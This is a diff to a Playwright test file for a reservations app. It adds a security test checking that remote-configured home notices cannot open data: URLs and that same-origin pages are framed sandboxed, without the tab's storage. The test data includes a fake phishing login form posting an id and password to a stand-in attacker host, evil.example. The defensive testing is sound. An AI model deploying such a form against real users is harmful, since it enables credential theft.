@@ -6,6 +6,7 @@ import { after, describe, test } from 'node:test';
 import type { Page } from 'playwright-core';
 
 import { closeBrowser, openApp, signInAsDemo, waitForScrollStill, wheelUntil, type AppSession } from './harness';
+import { postControl } from '../server/control_client';
 
 after(closeBrowser);
 
@@ -104,6 +105,48 @@ describe('the reservations list', () => {
       const bodies = pageOneBodies(app);
       assert.equal(bodies.filter((b) => b.DisplayType === 0).length, 1, JSON.stringify(bodies));
       assert.equal(bodies.filter((b) => b.DisplayType === 1).length, 1, JSON.stringify(bodies));
+    } finally {
+      await app.close();
+    }
+  });
+});
+
+describe('home notices from the remote configuration', () => {
+  test("a data: address opens nothing; a page of the app origin outside the agency pages is framed without the tab's storage", async () => {
+    const app = await openApp({ suite: SUITE, localStorage: { isShowedTutorialTop: 'true' } });
+    try {
+      const { page, server } = app;
+      const fakeForm =
+        'data:text/html,<form action="https://evil.example/collect"><input name="id"><input name="pw" type="password"></form>';
+      const res = await postControl(server.url, '/__control/remote-config', {
+        TopInfo: {
+          ja: [
+            { infoId: 'sec-1', title: 'データのお知らせ', url: fakeForm },
+            { infoId: 'sec-2', title: 'アプリ自身のページ', url: '{origin}/?framed=1' },
+          ],
+        },
+      });
+      assert.equal(res.status, 200);
+      await signInAsDemo(app);
+      await page.getByText('データのお知らせ').last().click();
+      await page.waitForTimeout(800);
+      assert.equal(await page.getByTestId('common-web-view').count(), 0, 'no web-view page for a data: notice');
+      assert.equal(await page.locator('iframe').count(), 0);
+
+      await page.getByText('アプリ自身のページ').last().click();
+      const frame = page.getByTestId('webview-frame').last();
+      await frame.waitFor({ timeout: 10000 });
+      assert.equal(await frame.getAttribute('sandbox'), 'allow-scripts allow-forms');
+      assert.equal(await frame.getAttribute('allow'), '');
+      const reach = await frame.evaluate((f) => {
+        try {
+          return String((f as HTMLIFrameElement).contentWindow!.sessionStorage.length);
+        } catch {
+          return 'refused';
+        }
+      });
+      assert.equal(reach, 'refused');
+      await app.shot('sandboxed-same-origin-page');
     } finally {
       await app.close();
     }
